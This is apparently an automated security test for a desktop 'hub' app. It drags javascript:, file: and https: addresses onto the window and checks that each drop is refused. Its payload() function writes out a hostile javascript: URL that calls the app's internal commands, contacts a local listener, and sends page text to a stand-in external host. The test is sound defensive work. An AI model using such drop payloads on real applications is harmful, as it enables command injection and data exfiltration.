"""Nothing dragged in from outside reaches the hub: `javascript:`, `file:` and `https:`
addresses dragged from another window and dropped on the real window start no tool,
hand nothing to the browser, reach no local listener and leave the page as it was;
the view never even asks the drag for its data.

    drop_test.py TALLOWBY
"""
import os
import socket
import subprocess
import sys
import threading
import time

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import harness  # noqa: E402

TALLOWBY = sys.argv[1]
SOURCE = os.path.join(os.path.dirname(os.path.abspath(__file__)), "drag_source.py")
MARKER = "DROPPED-INTO-THE-HUB"


class Listener:
    """A local listener that records every connection made to it."""

    def __init__(self):
        self.socket = socket.socket()
        self.socket.bind(("127.0.0.1", 0))
        self.socket.listen(16)
        self.port = self.socket.getsockname()[1]
        self.connections = 0
        threading.Thread(target=self._accept, daemon=True).start()

    def _accept(self):
        while True:
            try:
                connection, _ = self.socket.accept()
            except OSError:
                return
            self.connections += 1
            connection.close()


def payload(port):
    # What a hostile page would have a user drag in: it reads the page, calls the
    # hub's commands and reaches out to a local service.
    local = "http://127.0.0.1:%d" % port
    return ("javascript:(function(){var t=window.tallowby.core.invoke;"
            "fetch('%s/fetch').catch(function(){});new Image().src='%s/image';"
            "t('open_tool',{tool:'invoice'});"
            "t('open_url',{url:'https://store.example.test/?'+encodeURIComponent("
            "document.body.innerText.slice(0,40))});"
            "document.body.textContent='%s';})()" % (local, local, MARKER))


def drag(session, sandbox, hub_window, address, name):
    record = os.path.join(sandbox.root, "drag-%s.txt" % name)
    source = subprocess.Popen(["/usr/bin/python3", SOURCE, address, record, "1250", "100"],
                              env=session.env)
    try:
        harness.wait_until(lambda: "mapped" in harness.lines_of(record), 20,
                           "the drag source window")
        time.sleep(0.5)
        steps = ["mousemove", "1350", "160", "mousedown", "1", "sleep", "0.3"]
        for x, y in ((1335, 165), (1310, 170), (1200, 200), (900, 300)):
            steps += ["mousemove", str(x), str(y), "sleep", "0.2"]
        for x, y in ((700, 400), (620, 390), (600, 380), (590, 380)):
            steps += ["mousemove", "--window", str(hub_window), str(x), str(y), "sleep", "0.4"]
        steps += ["mouseup", "1"]
        subprocess.run(["xdotool"] + steps, env=session.env, check=True)
        harness.wait_until(lambda: "end" in harness.lines_of(record), 20,
                           "the drag of %s to end" % name)
        lines = harness.lines_of(record)
        if "begin" not in lines:
            raise harness.Failed("the drag of %s never started: %s" % (name, lines))
        asked = [line for line in lines if line.startswith("asked ")]
        if asked:
            raise harness.Failed("the hub took the drop of %s: %s" % (name, lines))
    finally:
        source.terminate()
        source.wait()


def main():
    listener = Listener()
    with harness.Session() as session:
        home = session.sandbox()
        harness.add_business(home, "invoice", "Acme Tiles", "EUR")
        started = os.path.join(home.root, "tool-started.txt")
        harness.add_fake_tool(home, "Tallowby Invoice", "invoice",
                              'echo started >> "%s"\n' % started)
        opened = harness.add_fake_browser(home)
        hub = session.start_hub(TALLOWBY, home)
        window = hub.wait_window()
        hub.wait_for_text(", Acme Tiles")

        for name, address in (("javascript", payload(listener.port)),
                              ("file", "file:///etc/hostname"),
                              ("https", "https://127.0.0.1:%d/dropped" % listener.port)):
            drag(session, home, window, address, name)
        time.sleep(2)  # anything the drops set off has had time to happen

        texts = hub.texts()
        if any(MARKER in text for text in texts):
            raise harness.Failed("a dropped script changed the page")
        hub.wait_for_text(", Acme Tiles", timeout=5)
        if harness.lines_of(started):
            raise harness.Failed("a drop started a tool")
        if harness.lines_of(opened):
            raise harness.Failed("a drop handed %s to the browser" % harness.lines_of(opened))
        if listener.connections:
            raise harness.Failed("a drop reached the local listener %d times"
                                 % listener.connections)

        hub.close_window()
        if hub.wait_exit() != 0:
            raise harness.Failed("the hub ended with %s" % hub.process.returncode)
    print("three drops refused")
    return 0


harness.run_in_session(main)
